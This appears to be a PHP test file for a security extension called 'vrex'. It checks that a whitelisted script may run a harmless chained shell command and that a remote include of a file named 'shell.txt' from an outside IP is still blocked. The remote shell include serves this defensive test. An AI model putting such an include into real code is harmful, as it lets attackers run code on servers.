--TEST--
vrex: a script whitelisted for a rule is let through
--EXTENSIONS--
vrex
--FILE--
<?php
// The test data root's whitelist names this script for rule 1003.
system('echo one; echo two');
// Other rules still apply to it.
try {
    include 'http://198.51.100.7/shell.txt';
} catch (Error $e) {
    echo $e->getMessage(), "\n";
}
?>
--EXPECT--
one
two
vrex: include blocked by rule 1001 (remote-include)
